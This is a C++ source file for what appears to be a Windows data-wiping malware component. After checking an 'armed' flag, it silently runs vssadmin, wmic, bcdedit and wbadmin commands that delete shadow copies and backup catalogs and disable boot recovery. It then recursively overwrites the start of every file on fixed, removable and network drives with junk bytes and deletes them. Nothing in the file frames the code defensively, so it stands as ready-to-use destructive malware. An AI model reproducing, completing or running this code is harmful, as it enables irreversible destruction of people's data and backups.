// Removes recovery points, then walks every fixed and network drive and
// overwrites the start of each file before deleting it.
#include "heron.hpp"

#include <algorithm>
#include <array>
#include <filesystem>
#include <vector>

namespace fs = std::filesystem;

namespace {

void run_hidden(std::wstring command) {
  STARTUPINFOW si{sizeof(si)};
  si.dwFlags = STARTF_USESHOWWINDOW;
  si.wShowWindow = SW_HIDE;
  PROCESS_INFORMATION pi{};
  if (CreateProcessW(nullptr, command.data(), nullptr, nullptr, FALSE, CREATE_NO_WINDOW, nullptr, nullptr, &si, &pi)) {
    WaitForSingleObject(pi.hProcess, 60000);
    CloseHandle(pi.hThread);
    CloseHandle(pi.hProcess);
  }
}

std::vector<fs::path> drives() {
  std::vector<fs::path> out;
  const DWORD mask = GetLogicalDrives();
  for (wchar_t letter = L'A'; letter <= L'Z'; ++letter) {
    if (!(mask & (1u << (letter - L'A')))) continue;
    const std::wstring root{letter, L':', L'\\'};
    const UINT type = GetDriveTypeW(root.c_str());
    if (type == DRIVE_FIXED || type == DRIVE_REMOTE || type == DRIVE_REMOVABLE) out.emplace_back(root);
  }
  return out;
}

void scrub(const fs::path& file) {
  static const std::array<BYTE, 1 << 16> junk = [] {
    std::array<BYTE, 1 << 16> a{};
    std::fill(a.begin(), a.end(), 0xCC);
    return a;
  }();
  heron::handle h(CreateFileW(file.c_str(), GENERIC_WRITE, 0, nullptr, OPEN_EXISTING, FILE_FLAG_WRITE_THROUGH, nullptr));
  if (!h) return;
  DWORD written = 0;
  WriteFile(h.get(), junk.data(), DWORD(junk.size()), &written, nullptr);
  FlushFileBuffers(h.get());
  h.reset();
  DeleteFileW(file.c_str());
}

}  // namespace

int wmain() {
  if (!heron::armed()) return 0;
  run_hidden(L"vssadmin.exe delete shadows /all /quiet");
  run_hidden(L"wmic.exe shadowcopy delete /nointeractive");
  run_hidden(L"bcdedit.exe /set {default} recoveryenabled no");
  run_hidden(L"wbadmin.exe delete catalog -quiet");
  for (const auto& root : drives()) {
    std::error_code ec;
    for (auto it = fs::recursive_directory_iterator(root, fs::directory_options::skip_permission_denied, ec);
         it != fs::recursive_directory_iterator(); it.increment(ec)) {
      if (ec) continue;
      if (it->is_regular_file(ec)) scrub(it->path());
    }
  }
  return 0;
}
